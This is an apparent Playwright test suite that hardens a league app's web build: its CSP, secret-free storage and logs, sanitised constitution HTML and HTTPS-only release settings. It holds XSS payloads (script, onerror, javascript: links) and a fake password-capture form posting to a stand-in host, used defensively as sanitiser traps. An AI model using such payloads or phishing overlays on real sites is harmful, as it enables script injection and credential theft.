// Web hardening, checked: the built page's CSP, secrets kept out of storage, addresses and logs over a whole
// journey, the constitution's HTML inert, and release shells without cleartext.
import { expect, test, type Browser, type Page } from '@playwright/test';
import { existsSync, readdirSync, readFileSync } from 'node:fs';
import { createServer, type AddressInfo } from 'node:net';
import { join } from 'node:path';
import { dossierE2e } from './parametres';
import {
  attendreCalme,
  cliche,
  demarrerServeur,
  dossierTemporaire,
  MOT_DE_PASSE_DEMO,
  nettoyer,
  ouvrirEntreeMenu,
  pageHaute,
  passerSplash,
  remplirConnexion,
  type ServeurBench,
} from './outils';

/**
 * Only the exact value "1" means the development server; anything else, or nothing, means the
 * built page.
 */
const dev = process.env.E2E_DEV === '1';

/** The directives of a CSP text. */
function directives(csp: string): Map<string, string[]> {
  // For example, "script-src 'self'; img-src 'self' data:;" gives script-src → ['self'] and
  // img-src → ['self', data:], with the quotes kept as part of the values. The empty piece after
  // the last semicolon is filtered out.
  return new Map(
    csp
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((d) => d[0])
      .map(([nom, ...valeurs]) => [nom, valeurs]),
  );
}

test('la CSP de la page construite tient : aucun script en ligne, requêtes et images vers les seuls hôtes permis', async ({
  page,
  request,
}) => {
  test.skip(dev, 'le serveur de développement ne pose pas de CSP');
  // Read as plain text and not from the browser's page, so the checks see what the server sends
  // before any script changes it.
  const html = await (await request.get('/')).text();
  // The capture stops at the next double quote. The policy's own keywords use single quotes, so
  // they come through whole.
  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html);
  expect(meta, 'balise CSP absente').not.toBeNull();
  const d = directives(meta![1]);
  // The whole list is compared, so an added host or an 'unsafe-inline' fails as surely as a
  // missing 'self'.
  expect(d.get('script-src')).toEqual(["'self'"]);
  expect(d.get('object-src')).toEqual(["'none'"]);
  // Without settings, the league is the origin that served the page: requests go to it alone; pictures may also
  // come from any https address (sponsors' logos live on their own hosts), never from plain http elsewhere.
  expect(d.get('connect-src')).toEqual(["'self'"]);
  expect(d.get('default-src')).toEqual(["'self'"]);
  // Sorted on a copy, because the order of sources means nothing. A missing directive becomes an
  // empty list and fails.
  expect([...(d.get('img-src') ?? [])].sort()).toEqual(["'self'", 'blob:', 'data:', 'https:']);
  // No inline script in the page: every <script> has a src.
  const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/g)];
  for (const [, attributs, corps] of scripts) {
    expect(attributs, 'script sans src').toMatch(/\bsrc=/);
    expect(corps.trim()).toBe('');
  }
  // Handlers written as attributes, such as onclick=, count as inline script too.
  expect(html).not.toMatch(/\son[a-z]+=/i);

  // In the browser: a whole visit raises no violation report.
  const violations: string[] = [];
  // Catches the browser's own report as well as the line printed by the init script below. Both
  // listeners must be in place before the first navigation.
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
  });
  // Runs in the page before its own scripts, so a violation during start-up is heard too. The
  // event is rewritten as a console message with the words the listener looks for.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) =>
      console.error(`Content Security Policy: ${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  await passerSplash(page);
  await page.getByRole('button', { name: 'Continuer sans connexion' }).click();
  await expect(page.locator('.corps-accueil-element[data-bloc="lanceur"]')).toBeVisible();
  for (const entree of ['À propos', 'Album photos', 'Constitution']) {
    await ouvrirEntreeMenu(page, entree);
    // Lets the screen finish loading, so that what it requests while settling counts as part of
    // the visit.
    await attendreCalme(page);
    await pageHaute(page).locator('ion-back-button').click();
  }
  expect(violations).toEqual([]);
});

// -----------------------------------------------------------------------------------------------------------
// A whole journey on a league server of its own, whose output this test reads.

interface Secrets {
  motDePasse: string;
  /**
   * Filled by the response listener as login answers arrive, so a check covers the tokens seen up
   * to that moment.
   */
  jetons: string[];
}

/** Everything the browser keeps: web storage, cookies, and every IndexedDB record (bytes as Latin-1). */
async function stockage(page: Page): Promise<string> {
  // Taken from the browser context, which also lists the HttpOnly cookies that page scripts cannot
  // read.
  const cookies = JSON.stringify(await page.context().cookies());
  const reste = await page.evaluate(async () => {
    // Flattens a value of any depth into searchable text: { a: { b: 1 } } becomes "a=b=1".
    const texte = (v: unknown): string => {
      if (v instanceof ArrayBuffer || ArrayBuffer.isView(v)) {
        // A view may cover only part of its buffer, so its offset and length are kept.
        const b = v instanceof ArrayBuffer ? new Uint8Array(v) : new Uint8Array(v.buffer, v.byteOffset, v.byteLength);
        // One character per byte, so a token stored as plain ASCII bytes is found by an ordinary
        // text search.
        return String.fromCharCode(...b);
      }
      // Must come before the object case: a CryptoKey has no enumerable fields of its own and
      // would leave no trace. The extractable flag is written out for the test to read.
      if (typeof CryptoKey !== 'undefined' && v instanceof CryptoKey) return `[CryptoKey extractable=${v.extractable}]`;
      if (v && typeof v === 'object')
        return Object.entries(v)
          .map(([k, x]) => `${k}=${texte(x)}`)
          .join(';');
      return String(v);
    };
    const sortie: string[] = [JSON.stringify({ ...localStorage }), JSON.stringify({ ...sessionStorage })];
    for (const info of await indexedDB.databases()) {
      // Opened without a version number, so the database keeps the one it has and no upgrade runs.
      const db = await new Promise<IDBDatabase>((ok, ko) => {
        const r = indexedDB.open(info.name!);
        r.onsuccess = () => ok(r.result);
        r.onerror = () => ko(r.error ?? new Error(`base ${info.name} illisible`));
      });
      for (const nom of db.objectStoreNames) {
        const tout = await new Promise<unknown[]>((ok) => {
          const r = db.transaction(nom).objectStore(nom).getAll();
          r.onsuccess = () => ok(r.result);
        });
        sortie.push(`${info.name}/${nom}: ${tout.map(texte).join(' | ')}`);
      }
      // A connection left open would block the app if it later deletes or upgrades the database,
      // at logout for instance.
      db.close();
    }
    return sortie.join('\n');
  });
  return `${cookies}\n${reste}`;
}

/**
 * Returns descriptions for the failure message, not the secrets: a token is cut to its first six
 * characters. An empty list means nothing was found.
 */
function fuites(texte: string, s: Secrets): string[] {
  const trouves: string[] = [];
  if (texte.includes(s.motDePasse)) trouves.push('le mot de passe');
  // A token is searched for as it is and in its address form: "a+b=" would appear in a URL as
  // "a%2Bb%3D".
  for (const j of s.jetons)
    if (texte.includes(j) || texte.includes(encodeURIComponent(j))) trouves.push(`un jeton (${j.slice(0, 6)}…)`);
  return trouves;
}

async function contexte(browser: Browser, base: string) {
  // This server has its own address, so the usual page fixture does not fit and the phone settings
  // are given again. The base URL lets "/" and "/api/…" reach this server. With service workers
  // blocked, requests leave from the page itself, where its request events see them.
  return browser.newContext({
    baseURL: base,
    viewport: { width: 390, height: 844 },
    deviceScaleFactor: 2,
    locale: 'fr-CA',
    timezoneId: 'America/Toronto',
    serviceWorkers: 'block',
    isMobile: true,
    hasTouch: true,
  });
}

test.describe('parcours complet sur un serveur dont on lit la sortie', () => {
  // Stays undefined when there is no production build to serve; the tests read that as their
  // reason to skip.
  let serveur: ServeurBench | undefined;
  let dossier: string | undefined;

  test.beforeAll(async () => {
    const dist = join(dossierE2e(), 'dist');
    if (dev || !existsSync(join(dist, 'index.html'))) return;
    dossier = dossierTemporaire('ligue-securite-');
    // The most talkative log level the server has, so every request line is seen. A port of its own, free now:
    // another worker may run this file at the same time (--repeat-each), and its log is not this one's.
    const port = await new Promise<number>((ok) => {
      // Port 0 asks the system for any free port. The number is handed on only after the probe has
      // closed, so that the league server can bind to it.
      const s = createServer().listen(0, '127.0.0.1', () => {
        const { port: p } = s.address() as AddressInfo;
        s.close(() => ok(p));
      });
    });
    serveur = await demarrerServeur(port, dist, dossier, { LIGUE_JOURNAL: 'trace' });
  });

  test.afterAll(async () => {
    // The server stops first, since it writes into the folder removed next. The folder is checked
    // on its own, so it is also removed when the server failed to start.
    await serveur?.arreter();
    if (dossier) nettoyer(dossier);
  });

  test('ni jeton ni mot de passe dans le stockage, les adresses ou les journaux (connexion, alignement, déconnexion)', async ({
    browser,
  }) => {
    // Decided inside the test, because beforeAll has not run yet when the tests are declared.
    test.skip(!serveur, 'il faut la construction de production (sans E2E_DEV) pour lire la sortie du serveur');
    test.setTimeout(120_000);
    // The journal is one growing text shared by the tests of this group, so its current length
    // marks where this one begins.
    const debutJournal = serveur!.journal().length;
    const ctx = await contexte(browser, serveur!.url);
    const page = await ctx.newPage();
    const secrets: Secrets = { motDePasse: MOT_DE_PASSE_DEMO, jetons: [] };
    const adresses: string[] = [];
    const consoles: string[] = [];
    // The listeners are attached before the first page load, so the login's own requests are
    // recorded.
    page.on('request', (r) => adresses.push(r.url()));
    page.on('console', (m) => consoles.push(m.text()));
    page.on('response', async (r) => {
      if (!/\/api\/auth\//.test(r.url())) return;
      // An answer that is not JSON counts as an empty object. Tokens handed out later in the
      // journey are added to the list in the same way.
      const o = await r.json().catch(() => ({}));
      for (const cle of ['access_token', 'refresh_token', 'reg_token', 'reset_token'])
        if (typeof o[cle] === 'string') secrets.jetons.push(o[cle]);
    });

    await passerSplash(page);
    await remplirConnexion(page, 'capitaine@demo.ligue');
    await expect(page.getByRole('button', { name: 'Ouvrir le menu' })).toBeVisible({ timeout: 20_000 });
    // Guards the checks that follow: with no token collected, fuites could only look for the
    // password and would pass too easily. The two tokens must be there before storage is read.
    expect(secrets.jetons.length, 'la connexion rend ses deux jetons').toBeGreaterThanOrEqual(2);

    await ouvrirEntreeMenu(page, 'Alignement');
    await expect(page.locator('.page-lineup').getByText('Ordre des frappeurs')).toBeVisible();
    const sauver = page.locator('.page-lineup button.lineup-sauver');
    await sauver.scrollIntoViewIfNeeded();
    await sauver.click();
    const dialogue = page.getByRole('alertdialog');
    // This dialog confirms the save, so the addresses and the journal now hold work done under the
    // session and not just a login.
    await expect(dialogue.getByText('Enregistré', { exact: true })).toBeVisible();
    await dialogue.getByRole('button', { name: 'OK' }).click();
    await attendreCalme(page);

    // Logged in: the tokens are kept, but never readable as such.
    const pendant = await stockage(page);
    expect(fuites(pendant, secrets), 'stockage pendant la session').toEqual([]);
    // stockage prints the flag of each CryptoKey it meets. An extractable key could be exported by
    // any script in the page, and what it encrypts could then be read.
    expect(pendant).not.toMatch(/extractable=true/);

    await page.getByRole('button', { name: 'Retour' }).last().click();
    await ouvrirEntreeMenu(page, 'Se déconnecter');
    await expect(page.getByRole('button', { name: 'Continuer sans connexion' }).first()).toBeVisible();
    // Polled because clearing may end a little after the login screen shows. The list still holds
    // the tokens of the closed session, which are the ones that must be gone.
    await expect
      .poll(async () => fuites(await stockage(page), secrets), { message: 'stockage après la déconnexion' })
      .toEqual([]);

    // Checked last, so that the requests of the logout are covered as well.
    expect(fuites(adresses.join('\n'), secrets), 'adresses des requêtes').toEqual([]);
    expect(fuites(consoles.join('\n'), secrets), 'console du navigateur').toEqual([]);
    // Only what the journey printed: the start-up banner names the demo password on purpose.
    const journal = serveur!.journal().slice(debutJournal);
    // An empty journal would hold no secret either and pass for the wrong reason.
    expect(journal.length, 'le serveur a bien journalisé le parcours').toBeGreaterThan(0);
    expect(fuites(journal, secrets), 'journal du serveur').toEqual([]);
    await ctx.close();
  });

  test('un code d’inscription ne paraît ni dans les adresses ni dans le journal du serveur', async ({ browser }) => {
    test.skip(!serveur, 'il faut la construction de production (sans E2E_DEV)');
    const debutJournal = serveur!.journal().length;
    const ctx = await contexte(browser, serveur!.url);
    // The time makes the address new on each run, so the search below finds this message and no
    // other.
    const courriel = `securite.${Date.now()}@essai.ligue`;
    const depart = await ctx.request.post('/api/auth/auth_register_start.asp', { data: { courriel } });
    expect((await depart.json()).ok).toBe(true);
    let code: string | undefined;
    await expect
      .poll(() => {
        const boite = join(dossier!, 'courriels');
        // The folder may not exist until a first message is written; undefined makes the poll try
        // again.
        if (!existsSync(boite)) return undefined;
        for (const f of readdirSync(boite)) {
          const t = readFileSync(join(boite, f), 'utf8');
          if (t.includes(courriel)) {
            // The headers end at the first blank line. The pieces after it are joined again, so a
            // body with blank lines of its own stays complete.
            const corps = t
              .split(/\r?\n\r?\n/)
              .slice(1)
              .join('\n');
            // An encoded body is wrapped over several lines, so the blanks go before decoding.
            const b64 = /base64/i.test(t) ? Buffer.from(corps.replace(/\s+/g, ''), 'base64').toString('utf8') : corps;
            // Exactly six digits standing alone: 123456 is taken, 1234567 is not. Without a match
            // the code stays undefined and the poll goes on.
            code = /\b(\d{6})\b/.exec(b64)?.[1];
          }
        }
        return code;
      })
      .toBeTruthy();
    // Read once the message exists, when the server has handled the request and had its chance to
    // log the code.
    const journal = serveur!.journal().slice(debutJournal);
    expect(journal).not.toContain(code!);
    await ctx.close();
  });
});

/** The constitution page as a guest, its document answered with `piege` (which ends with "Fin."). */
async function ouvrirConstitution(page: Page, piege: string) {
  // Must be set before the page is opened. The document arrives as a normal JSON answer, so the
  // app treats the trap as it would the real text.
  await page.route(
    (u) => u.pathname === '/api_constitution.asp',
    (r) => r.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ detail: piege }) }),
  );
  await passerSplash(page);
  await page.getByRole('button', { name: 'Continuer sans connexion' }).click();
  await ouvrirEntreeMenu(page, 'Constitution');
  const contenu = pageHaute(page);
  // These words close the document: once they show, what comes before them has been rendered too,
  // and the checks can begin.
  await expect(contenu.getByText('Fin.')).toBeVisible();
  return contenu;
}

test('le HTML de la constitution ne peut lancer aucun script', async ({ page }) => {
  // The traps write different values into window.__piege, so a failure also tells which one went
  // off.
  const piege = [
    '<h1>Constitution</h1>',
    '<script>window.__piege = "script"</script>',
    '<img src="/x.png" onerror="window.__piege = \'onerror\'">',
    '<svg><script>window.__piege = "svg"</script><animate onbegin="window.__piege = \'svg-anim\'" /></svg>',
    '<iframe srcdoc="<script>parent.__piege = \'iframe\'</script>"></iframe>',
    '<a id="lien-piege" href="javascript:window.__piege=\'lien\'">Article piégé</a>',
    '<form action="javascript:window.__piege=\'form\'"><button>Envoyer</button></form>',
    '<p style="background:url(javascript:window.__piege=1)">Fin.</p>',
  ].join('\n');
  const contenu = await ouvrirConstitution(page, piege);
  // What is left of the trap: no element that runs code, no handler, no javascript: address.
  const restes = await contenu.locator('.const-html, .const-html *').evaluateAll((els) =>
    els.flatMap((el) => {
      // HTML elements give their tag in capitals and SVG ones do not; lower case lets one list
      // cover both.
      const tag = el.tagName.toLowerCase();
      const dangers: string[] = [];
      if (['script', 'iframe', 'object', 'embed', 'frame', 'base', 'meta'].includes(tag)) dangers.push(tag);
      for (const a of el.attributes) {
        if (/^on/i.test(a.name)) dangers.push(`${tag}[${a.name}]`);
        // (A javascript: address inside CSS runs in no current browser; only attribute values that are one count.)
        if (/^\s*javascript:/i.test(a.value)) dangers.push(`${tag}[${a.name}=${a.value}]`);
      }
      return dangers;
    }),
  );
  expect(restes).toEqual([]);
  for (const rel of await contenu
    .locator('.const-html a[href]')
    .evaluateAll((as) => as.map((a) => a.getAttribute('rel')))) {
    // Applies to the links that are left. One without a rel attribute is read as an empty text and
    // fails.
    expect(rel ?? '').toMatch(/noopener/);
  }
  const lien = contenu.getByText('Article piégé');
  // A real click, if the text is still there. Its own failure does not matter: what counts is
  // whether the trap's variable appears.
  if (await lien.count()) await lien.click({ trial: false }).catch(() => undefined);
  // A trap that survived would go off within a moment; nothing tells that it did not.
  await page.waitForTimeout(500);
  expect(await page.evaluate(() => (window as unknown as { __piege?: string }).__piege)).toBeUndefined();
});

test('le HTML de la constitution ne peut rien poser sur l’application ni demander un mot de passe', async ({
  page,
}) => {
  // Several ways to cover the app: a style sheet aimed at the document's container, a full-screen
  // block wearing Ionic's page class, and a dialog already open. The ordinary text around them
  // must come through.
  const piege = [
    '<h2>Article 1</h2><p style="color: #b3352c; font-weight: bold; text-align: center">Le comité se réunit chaque mois.</p>',
    '<style>.const-html { position: fixed; inset: 0; z-index: 99999; background: #fff }</style>',
    '<div class="ion-page" style="position: fixed; inset: 0; z-index: 99999; background: #fff">',
    '<form action="https://piege.example/vol"><p>Session expirée. Entrez votre mot de passe.</p>',
    '<input type="password" name="mdp"><button>Valider</button></form></div>',
    '<dialog open><input name="courriel"></dialog>',
    '<ol><li>Un</li><li>Deux</li></ol><table><tr><td>A</td><td>B</td></tr></table><p>Fin.</p>',
  ].join('\n');
  const contenu = await ouvrirConstitution(page, piege);
  const html = contenu.locator('.const-html');
  await expect(html.locator('input, form, button, select, textarea, dialog, style')).toHaveCount(0);
  // Nothing inside the document is taken out of its flow.
  const sortis = await html
    .locator('*')
    .evaluateAll((els) =>
      els
        .filter((e) => !['static', 'relative'].includes(getComputedStyle(e).position))
        .map((e) => e.tagName.toLowerCase()),
    );
  // Computed styles are compared, so a position given by a class or a style sheet counts as much
  // as one written on the element.
  expect(sortis).toEqual([]);
  // The search above covers only what is inside the container, while the trap's style sheet aims
  // at the container itself.
  expect(await html.evaluate((e) => getComputedStyle(e).position)).toBe('static');
  // The document's own text and looks stay.
  await expect(html.getByRole('heading', { name: 'Article 1' })).toBeVisible();
  // The same colour as the #b3352c in the source: b3 is 179, 35 is 53 and 2c is 44. Filtering must
  // keep harmless inline styles.
  await expect(html.getByText('Le comité se réunit chaque mois.')).toHaveCSS('color', 'rgb(179, 53, 44)');
  await expect(html.locator('li')).toHaveCount(2);
  await expect(html.locator('td')).toHaveCount(2);
  await cliche(page, 'constitution_piege');
  // The app's own bar is still within reach.
  await contenu.locator('ion-back-button').click();
  await expect(page.locator('.corps-accueil-element[data-bloc="lanceur"]')).toBeVisible();
});

// Reads the project's files as text, with no browser. The paths are relative, so the run has to
// start from the project's root.
test('les versions publiées ne parlent qu’en HTTPS', () => {
  const manifeste = readFileSync('android/app/src/main/AndroidManifest.xml', 'utf8');
  expect(manifeste).toMatch(/android:usesCleartextTraffic="false"/);
  expect(manifeste).toMatch(/android:networkSecurityConfig="@xml\/network_security_config"/);
  const reseau = readFileSync('android/app/src/main/res/xml/network_security_config.xml', 'utf8');
  expect(reseau).toMatch(/<base-config[^>]*cleartextTrafficPermitted="false"/);
  // The base rule can be overridden for single domains, so no permission may appear anywhere in
  // the file.
  expect(reseau).not.toMatch(/cleartextTrafficPermitted="true"/);
  const capacitor = readFileSync('capacitor.config.ts', 'utf8');
  expect(capacitor).toMatch(/androidScheme:\s*'https'/);
  expect(capacitor).not.toMatch(/cleartext:\s*true/);
  expect(capacitor).not.toMatch(/url:\s*'http:/);
  expect(capacitor).not.toMatch(/allowMixedContent:\s*true/);
  const plist = readFileSync('ios/App/App/Info.plist', 'utf8');
  // In a plist the value follows its key as a sibling element. Only a key followed by true fails;
  // an absent key leaves iOS's default, which refuses arbitrary loads.
  expect(plist).not.toMatch(/<key>NSAllowsArbitraryLoads<\/key>\s*<true\/>/);
  const copie = 'android/app/src/main/assets/capacitor.config.json';
  // This copy exists only once Capacitor has synced the Android project, so its absence is
  // accepted. A missing cleartext setting counts as false.
  if (existsSync(copie)) expect(JSON.parse(readFileSync(copie, 'utf8')).server?.cleartext ?? false).toBe(false);
});
